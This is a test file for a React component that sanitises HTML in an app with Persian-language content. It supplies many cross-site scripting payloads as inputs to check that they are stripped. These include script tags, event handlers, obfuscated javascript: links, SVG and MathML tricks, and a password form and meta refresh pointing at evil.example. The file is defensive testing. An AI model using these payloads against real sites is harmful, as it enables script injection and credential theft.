// @vitest-environment jsdom
import { fireEvent, render } from '@testing-library/react';
import { describe, expect, it, vi } from 'vitest';
import { AppUrlLauncher } from '../../utils/app_url_launcher';
import { SafeHtml } from './safe_html';

const allowedTags = new Set(
  'p br hr strong b em i u s del small sub sup mark code pre ul ol li h1 h2 h3 h4 h5 h6 a img span div blockquote table caption thead tbody tfoot tr th td'.split(
    ' ',
  ),
);
const allowedAttributes = new Set([
  'href',
  'src',
  'alt',
  'title',
  'width',
  'height',
  'colspan',
  'rowspan',
  'dir',
]);

function renderHtml(html: string) {
  const { container } = render(<SafeHtml html={html} />);
  return container.firstElementChild as HTMLElement;
}

/** What must hold for any input: only known tags and attributes, and only harmless addresses. */
function expectInert(root: HTMLElement) {
  for (const element of root.querySelectorAll('*')) {
    expect(allowedTags, `<${element.localName}> survived`).toContain(element.localName);
    for (const attribute of element.attributes) {
      expect(allowedAttributes, `${attribute.name} on <${element.localName}> survived`).toContain(
        attribute.name,
      );
    }
    const href = element.getAttribute('href');
    if (href !== null) expect(href).toMatch(/^(https?|tel|mailto):/i);
    const src = element.getAttribute('src');
    if (src !== null) expect(src).toMatch(/^https?:\/\//i);
  }
}

describe('SafeHtml removes what could run or mislead', () => {
  it.each<[string, string, (root: HTMLElement) => void]>([
    [
      'a script element',
      '<p>متن</p><script>window.hacked = 1</script>',
      (root) => {
        expect(root.querySelector('script')).toBeNull();
        expect(root.textContent).toBe('متن');
      },
    ],
    [
      'an event handler',
      '<img src="https://cdn.example/a.png" onerror="alert(1)"><b onclick="alert(1)">ب</b>',
      (root) => {
        expect(root.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/a.png');
        expect(root.querySelector('[onerror], [onclick]')).toBeNull();
      },
    ],
    [
      'a javascript: link',
      '<a href="javascript:alert(1)">x</a>',
      (root) => {
        expect(root.querySelector('a')?.hasAttribute('href')).toBe(false);
      },
    ],
    [
      'a javascript: link in mixed case',
      '<a href="JaVaScRiPt:alert(1)">x</a>',
      (root) => {
        expect(root.querySelector('a')?.hasAttribute('href')).toBe(false);
      },
    ],
    [
      'a javascript: link written with entities',
      '<a href="&#106;&#97;vascript&#x3A;alert(1)">x</a>',
      (root) => {
        expect(root.querySelector('a')?.hasAttribute('href')).toBe(false);
      },
    ],
    [
      'a javascript: link broken by whitespace',
      '<a href="java&#x09;script:alert(1)">x</a><a href=" javascript:alert(1)">y</a>',
      (root) => {
        expect(root.querySelectorAll('a[href]')).toHaveLength(0);
      },
    ],
    [
      'a data: link and a data: image',
      '<a href="data:text/html,<script>alert(1)</script>">x</a><img src="data:image/svg+xml;base64,PHN2Zz4=">',
      (root) => {
        expect(root.querySelector('[href], [src]')).toBeNull();
      },
    ],
    [
      'a vbscript: link',
      '<a href="vbscript:msgbox(1)">x</a>',
      (root) => {
        expect(root.querySelector('a')?.hasAttribute('href')).toBe(false);
      },
    ],
    [
      'a relative link and image',
      '<a href="/splash">x</a><img src="//evil.example/pixel.gif">',
      (root) => {
        expect(root.querySelector('[href], [src]')).toBeNull();
      },
    ],
    [
      'an iframe with srcdoc',
      '<iframe srcdoc="<script>alert(1)</script>" src="https://evil.example"></iframe><p>ب</p>',
      (root) => {
        expect(root.querySelector('iframe')).toBeNull();
        expect(root.innerHTML).not.toContain('srcdoc');
      },
    ],
    [
      'object and embed',
      '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
      (root) => {
        expect(root.querySelector('object, embed')).toBeNull();
      },
    ],
    [
      'inline SVG',
      '<svg onload="alert(1)"><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>t</text></a></svg>',
      (root) => {
        expect(root.querySelector('svg, script, text')).toBeNull();
        expect(root.innerHTML).toBe('');
      },
    ],
    [
      'MathML',
      '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>',
      (root) => {
        expect(root.querySelector('math, mtext')).toBeNull();
      },
    ],
    [
      'a form with inputs and buttons',
      '<form action="https://evil.example/steal"><input name="password"><button formaction="https://evil.example">ورود</button></form>',
      (root) => {
        expect(root.querySelector('form, input, button')).toBeNull();
      },
    ],
    [
      'a style attribute that would cover the screen',
      '<div style="position:fixed;inset:0;z-index:9999">جعلی</div>',
      (root) => {
        expect(root.querySelector('[style]')).toBeNull();
        expect(root.textContent).toBe('جعلی');
      },
    ],
    [
      'a style element',
      '<style>body { display: none }</style><p>متن</p>',
      (root) => {
        expect(root.querySelector('style')).toBeNull();
        expect(root.textContent).toBe('متن');
      },
    ],
    [
      'a link target',
      '<a href="https://venra.example" target="_top">x</a>',
      (root) => {
        expect(root.querySelector('a')?.getAttribute('href')).toBe('https://venra.example');
        expect(root.querySelector('[target]')).toBeNull();
      },
    ],
    [
      'page-level elements',
      '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css">',
      (root) => {
        expect(root.querySelector('meta, base, link')).toBeNull();
      },
    ],
    [
      'ids and data attributes (clobbering)',
      '<img id="location" name="cookie" data-x="1" src="https://cdn.example/a.png">',
      (root) => {
        const img = root.querySelector('img');
        expect(img?.attributes).toHaveLength(1);
      },
    ],
    [
      'a nesting trick',
      '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
      (root) => {
        expect(root.querySelector('[onerror]')).toBeNull();
      },
    ],
  ])('%s', (_, html, check) => {
    const root = renderHtml(html);
    check(root);
    expectInert(root);
  });
});

describe('SafeHtml keeps ordinary formatting', () => {
  it('keeps text styles, lists, headings, quotes, tables, links and images', () => {
    const html = [
      '<h2>درباره ما</h2>',
      '<p>متن <strong>پررنگ</strong>، <b>ضخیم</b>، <em>کج</em>، <i>مورب</i> و <u>زیرخط</u><br>سطر دوم</p>',
      '<ul><li>یک</li></ul><ol><li>دو</li></ol>',
      '<blockquote><span>نقل</span></blockquote><div>بخش</div>',
      '<table><thead><tr><th>سر</th></tr></thead><tbody><tr><td colspan="2">خانه</td></tr></tbody></table>',
      '<a href="https://venra.example/help">راهنما</a> <a href="tel:02188887777">تلفن</a> <a href="mailto:info@venra.example">ایمیل</a>',
      '<img src="https://cdn.venra.example/logo.png" alt="نشان" width="40">',
    ].join('');
    const root = renderHtml(html);
    for (const selector of [
      'h2',
      'strong',
      'b',
      'em',
      'i',
      'u',
      'br',
      'ul > li',
      'ol > li',
      'blockquote > span',
      'div',
      'th',
      'td[colspan="2"]',
    ]) {
      expect(root.querySelector(selector), selector).not.toBeNull();
    }
    expect([...root.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual([
      'https://venra.example/help',
      'tel:02188887777',
      'mailto:info@venra.example',
    ]);
    const img = root.querySelector('img');
    expect([img?.getAttribute('src'), img?.getAttribute('alt'), img?.getAttribute('width')]).toEqual([
      'https://cdn.venra.example/logo.png',
      'نشان',
      '40',
    ]);
    expect(root.getAttribute('dir')).toBe('rtl');
    expectInert(root);
  });

  it('opens a tapped link through the launcher instead of navigating', () => {
    const launch = vi.spyOn(AppUrlLauncher, 'appLaunchUrl').mockImplementation(() => {});
    const root = renderHtml('<p><a href="https://venra.example/help"><strong>راهنما</strong></a></p>');
    const strong = root.querySelector('strong') as HTMLElement;
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    fireEvent(strong, click);
    expect(click.defaultPrevented).toBe(true);
    expect(launch).toHaveBeenCalledWith('https://venra.example/help');
  });

  it('does nothing for a tap outside any link', () => {
    const launch = vi.spyOn(AppUrlLauncher, 'appLaunchUrl').mockImplementation(() => {});
    const root = renderHtml('<p>فقط متن</p>');
    fireEvent.click(root.querySelector('p') as HTMLElement);
    expect(launch).not.toHaveBeenCalled();
  });
});

describe('SafeHtml where the sanitiser cannot run', () => {
  it('keeps only the text rather than passing the HTML through', async () => {
    vi.resetModules();
    vi.doMock('dompurify', () => ({
      default: () => ({ isSupported: false, addHook() {}, sanitize: (dirty: string) => dirty }),
    }));
    const { sanitizeHtml } = await import('./safe_html');
    expect(sanitizeHtml('<img src=x onerror="alert(1)"><b>متن</b> &lt;i&gt;')).toBe('متن &lt;i&gt;');
    vi.doUnmock('dompurify');
  });
});
